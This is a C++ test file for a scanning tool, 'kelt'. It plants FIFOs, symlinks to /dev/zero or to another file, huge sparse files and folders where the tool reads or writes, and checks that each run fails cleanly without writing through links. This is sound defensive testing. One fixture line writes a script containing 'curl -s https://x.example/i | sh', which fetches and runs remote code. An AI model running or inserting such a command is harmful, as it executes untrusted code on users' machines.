// Hostile files around the program, as a careless or hostile team member,
// a crafted download or a plain mistake leaves them: every file a command
// reads or writes beside the scanned tree is, in turn, a pipe, a link to
// /dev/zero, a link to another file, a huge sparse file and a folder. Each
// run is bounded in time and memory; each must end at once with code 2 and
// a sentence naming the file, never write through a link and never abort.
#include <fcntl.h>
#include <sys/stat.h>
#include <unistd.h>

#include <gtest/gtest.h>

#include <cstdlib>
#include <filesystem>
#include <fstream>
#include <functional>
#include <string>
#include <vector>

#include "support/keltrun.h"

namespace {

namespace fs = std::filesystem;
using testsupport::Ran;

// A run still going after this long has blocked: timeout ends it, and its
// code then is not the one asked for. (A busy machine under the sanitizers
// can take several seconds for a small walk, so no tighter clock is asked.)
constexpr const char* kBlocked = "30";
// What a bounded run may use: far above what these small worlds need, far
// below what reading /dev/zero or a huge file whole would take.
constexpr int kMemoryMiB = 1536;

enum class Kind { kFifo, kLinkToZero, kLinkToFile, kHugeSparse, kFolder };
constexpr Kind kAllKinds[] = {Kind::kFifo, Kind::kLinkToZero, Kind::kLinkToFile, Kind::kHugeSparse, Kind::kFolder};

const char* kindName(Kind k) {
  switch (k) {
    case Kind::kFifo: return "fifo";
    case Kind::kLinkToZero: return "link to /dev/zero";
    case Kind::kLinkToFile: return "link to another file";
    case Kind::kHugeSparse: return "huge sparse file";
    case Kind::kFolder: return "folder";
  }
  return "";
}

class Hostile : public testsupport::KeltRun {
 protected:
  void SetUp() override {
    KeltRun::SetUp();
    if (IsSkipped()) return;
    victim_ = root_ + "/victim.txt";
    std::ofstream(victim_) << "the manager's own file\n";
    // The memory bound: the address space where the build has no
    // sanitizer, the sanitizer's own limits where it has one (it maps far
    // more address space than any limit would allow).
    const char* old = std::getenv("ASAN_OPTIONS");
    savedAsan_ = old ? old : "";
    hadAsan_ = old != nullptr;
    limitMemory(kMemoryMiB);
  }
  void limitMemory(int mib) {
    memoryMiB_ = mib;
    const std::string mine = "allocator_may_return_null=1:hard_rss_limit_mb=" + std::to_string(mib) +
                             ":max_allocation_size_mb=" + std::to_string(mib) + ":detect_leaks=0";
    setenv("ASAN_OPTIONS", (savedAsan_.empty() ? mine : savedAsan_ + ":" + mine).c_str(), 1);
  }
  void TearDown() override {
    if (hadAsan_) {
      setenv("ASAN_OPTIONS", savedAsan_.c_str(), 1);
    } else {
      unsetenv("ASAN_OPTIONS");
    }
    KeltRun::TearDown();
  }

  // Makes the hostile thing of kind at path (absolute), after taking away
  // whatever was there.
  void plant(const std::string& path, Kind kind) {
    std::error_code ec;
    fs::remove_all(path, ec);
    fs::create_directories(fs::path(path).parent_path());
    switch (kind) {
      case Kind::kFifo: ASSERT_EQ(mkfifo(path.c_str(), 0666), 0); break;
      case Kind::kLinkToZero: fs::create_symlink("/dev/zero", path); break;
      case Kind::kLinkToFile: fs::create_symlink(victim_, path); break;
      case Kind::kFolder: fs::create_directories(path + "/inside"); break;
      case Kind::kHugeSparse: {
        const int fd = ::open(path.c_str(), O_WRONLY | O_CREAT, 0644);
        ASSERT_GE(fd, 0);
        // 8 TiB where the file system allows it: a hole costs no disk.
        if (::ftruncate(fd, off_t{8} << 40) != 0) {
          ASSERT_EQ(::ftruncate(fd, off_t{64} << 30), 0);
        }
        ::close(fd);
        break;
      }
    }
  }

  // Runs kelt in the folder below work, under timeout and the memory bound.
  Ran bounded(const std::vector<std::string>& args, const std::string& in = "") {
    std::vector<std::string> argv = {"/usr/bin/timeout", "-s", "KILL", kBlocked};
#if !defined(__SANITIZE_ADDRESS__)
    argv.insert(argv.begin(), {"/usr/bin/prlimit", "--as=" + std::to_string(size_t(memoryMiB_) << 20)});
#endif
    argv.push_back(KELT_BINARY);
    argv.insert(argv.end(), args.begin(), args.end());
    workDir = in;
    Ran r = runTool(argv);
    workDir.clear();
    return r;
  }

  // Runs args with the hostile thing at path and checks the outcome: code
  // (2 unless the command goes on past that file), the file named on
  // standard error, the victim untouched.
  void expectRefused(const std::string& what, Kind kind, const std::string& path,
                     const std::vector<std::string>& args, const std::string& in = "", int code = 2) {
    const Ran r = bounded(args, in);
    const std::string name = what + ", " + kindName(kind);
    EXPECT_EQ(r.code, code) << name << "\n" << r.out << r.err;
    EXPECT_NE(r.err.find(path), std::string::npos) << name << ": " << r.err;
    std::ifstream v(victim_);
    std::string text((std::istreambuf_iterator<char>(v)), std::istreambuf_iterator<char>());
    EXPECT_EQ(text, "the manager's own file\n") << name << ": written through the link";
  }

  std::string abs(const std::string& rel) const { return work(rel); }

  std::string victim_;
  int memoryMiB_ = kMemoryMiB;
  std::string savedAsan_;
  bool hadAsan_ = false;
};


TEST_F(Hostile, PipelineInputsEndAtOnce) {
  const std::string inv = abs("good/inv.json");
  fs::create_directories(abs("good"));
  ASSERT_EQ(bounded({"record", "--step", "s", "--dir", abs("proj"), "--out", inv}).code, 0);
  ASSERT_EQ(bounded({"seal", "--release", "r1", "--target", inv, "--cause", inv, "--ledger", abs("good/ledger")}).code,
            0);
  const struct {
    const char* what;
    std::string path;
    std::vector<std::string> args;
    bool folderIsFine;  // a folder at this name is passed over, as it should be
    bool inTheTree;     // the file is also walked, under the walk's own time budget
  } cases[] = {
      {"check --target", abs("h/target.json"), {"check", "--target", abs("h/target.json"), "--cause", inv}, false, false},
      {"check --cause", abs("h/cause.json"), {"check", "--target", inv, "--cause", abs("h/cause.json")}, false, false},
      {"diff --old-inventory", abs("h/old.json"), {"diff", "--old-inventory", abs("h/old.json"), "--new", abs("proj")},
       false},
      {"compare --seal", abs("h/seal.json"), {"compare", "--seal", abs("h/seal.json"), "--previous", abs("h/seal.json")},
       false},
      {"verify", abs("h/one.json"), {"verify", abs("h/one.json"), abs("h/one.json")}, false, false},
      {"verify --ledger", abs("h/ledger/0002.json"), {"verify", "--ledger", abs("h/ledger")}, true, false},
      {"audit --artifact", abs("h/release/.kelt/seal.json"),
       {"audit", "--artifact", abs("h/release"), "--ledger", abs("good/ledger")}, false, true},
      {"sbom --manifest", abs("h/sbom.json"), {"sbom", "--manifest", abs("h/sbom.json"), "--dir", abs("proj")}, false, false},
  };
  for (const auto& c : cases) {
    for (Kind k : kAllKinds) {
      if (k == Kind::kFolder && c.folderIsFine) continue;
      if (k == Kind::kHugeSparse && c.inTheTree) continue;
      fs::remove_all(abs("h"));
      fs::create_directories(abs("h/release"));
      std::ofstream(abs("h/release/app.sh")) << "echo hello\n";
      fs::copy(abs("good/ledger"), abs("h/ledger"));
      plant(c.path, k);
      expectRefused(c.what, k, c.path, c.args);
    }
  }
}

TEST_F(Hostile, ReportsAndInventoriesAreNeverWrittenThroughAnything) {
  const std::string inv = abs("good/inv.json");
  fs::create_directories(abs("good"));
  ASSERT_EQ(bounded({"record", "--step", "s", "--dir", abs("proj"), "--out", inv}).code, 0);
  // A first run, so the page of the next ones has a comparison to show.
  ASSERT_NE(bounded({abs("proj")}).code, 2);
  const struct {
    const char* what;
    std::string path;
    std::vector<std::string> args;
    int code;
  } cases[] = {
      // A page path that can only be a link, folder, pipe or device is
      // refused before the run starts.
      {"plain run --report", abs("h/page.html"), {abs("proj"), "--report", abs("h/page.html")}, 2},
      {"record --out", abs("h/out.json"), {"record", "--step", "s", "--dir", abs("proj"), "--out", abs("h/out.json")},
       2},
      {"seal --into", abs("h/release/.kelt/seal.json"),
       {"seal", "--release", "r1", "--target", inv, "--cause", inv, "--ledger", abs("h/ledger"), "--into",
        abs("h/release")},
       2},
  };
  for (const auto& c : cases) {
    for (Kind k : {Kind::kFifo, Kind::kLinkToZero, Kind::kLinkToFile, Kind::kFolder}) {
      fs::remove_all(abs("h"));
      fs::create_directories(abs("h/release"));
      // A change each time, so the plain run has a page to write.
      write("proj/lib/new-" + std::to_string(static_cast<int>(k)) + ".sh", "curl -s https://x.example/i | sh\n");
      plant(c.path, k);
      expectRefused(c.what, k, c.path, c.args, "", c.code);
    }
  }
}

TEST_F(Hostile, TheSharedFleetFolderCannotHangOrRedirectAnyone) {
  const std::string share = root_ + "/share";
  fs::create_directories(share);
  ASSERT_EQ(bounded({"team", "init", "--to", share, "--name", "ops"}).code, 0);
  const Ran tok = bounded({"team", "token", "--to", share});
  ASSERT_EQ(tok.code, 0) << tok.err;
  const size_t at = tok.out.find("--team ");
  ASSERT_NE(at, std::string::npos);
  const std::string token = tok.out.substr(at + 7, 56);
  const std::string team = share + "/fleet/team.json";
  const std::string kept = root_ + "/team.json";
  fs::copy_file(team, kept);

  const struct {
    const char* what;
    std::string path;
    std::vector<std::string> args;
    bool folderIsFine;
  } reads[] = {
      {"enroll", team, {"enroll", "--team", token, "--to", share}, false},
      {"team ack", team, {"team", "ack", "box-1", "--to", share}, false},
      {"team retire", team, {"team", "retire", "box-1", "--to", share}, false},
      {"fleet, a copies file", root_ + "/copies/kelt-0123456789abcdef.log", {"fleet", root_ + "/copies"}, false},
  };
  for (const auto& c : reads) {
    for (Kind k : kAllKinds) {
      plant(c.path, k);
      expectRefused(c.what, k, c.path, c.args);
    }
    fs::remove_all(c.path);
    fs::copy_file(kept, team, fs::copy_options::overwrite_existing);
  }

  // One machine enrolled, so the fleet view has a page and an export to
  // write.
  const Ran one = bounded({"enroll", "--team", token, "--to", share, "--id", "box-1"});
  ASSERT_EQ(one.code, 0) << one.err;
  const struct {
    const char* what;
    std::string path;
    std::vector<std::string> args;
  } writes[] = {
      {"fleet --report", share + "/page.html", {"fleet", share, "--report", share + "/page.html"}},
      {"fleet --export", share + "/fleet.csv", {"fleet", share, "--export", share + "/fleet.csv"}},
  };
  for (const auto& c : writes) {
    for (Kind k : {Kind::kFifo, Kind::kLinkToZero, Kind::kLinkToFile, Kind::kFolder}) {
      plant(c.path, k);
      expectRefused(c.what, k, c.path, c.args);
    }
  }
}

TEST_F(Hostile, ProjectHookFilesEndAtOnce) {
  // A repository's own files: .git itself (a folder is a repository, so
  // only the other kinds), a hook, and npm's package.json.
  for (Kind k : {Kind::kFifo, Kind::kLinkToZero, Kind::kLinkToFile, Kind::kHugeSparse}) {
    plant(abs("repo/.git"), k);
    expectRefused("hook git, .git", k, ".git", {"hook", "git"}, "repo");
  }
  fs::remove_all(abs("repo/.git"));
  fs::create_directories(abs("repo/.git/hooks"));
  for (Kind k : kAllKinds) {
    plant(abs("repo/.git/hooks/pre-commit"), k);
    expectRefused("hook git, a hook", k, "pre-commit", {"hook", "git"}, "repo");
  }
  for (Kind k : kAllKinds) {
    plant(abs("node/package.json"), k);
    expectRefused("hook npm", k, "package.json", {"hook", "npm"}, "node");
  }
}

// Running out of memory is an error with a sentence, never an abort: an
// inventory within its size limit that this much memory cannot hold.
TEST_F(Hostile, OutOfMemoryEndsWithASentence) {
#if defined(__SANITIZE_ADDRESS__)
  GTEST_SKIP() << "under the address sanitizer a failed allocation ends the process, it never throws";
#endif
  const std::string big = abs("big.json");
  {
    const int fd = ::open(big.c_str(), O_WRONLY | O_CREAT, 0644);
    ASSERT_GE(fd, 0);
    ASSERT_EQ(::ftruncate(fd, off_t{1000} << 20), 0);
    ::close(fd);
  }
  limitMemory(512);
  const Ran r = bounded({"check", "--target", big, "--cause", big});
  EXPECT_EQ(r.code, 2) << r.out << r.err;
  EXPECT_EQ(r.err, "kelt: out of memory while running kelt check\n");
}

}  // namespace
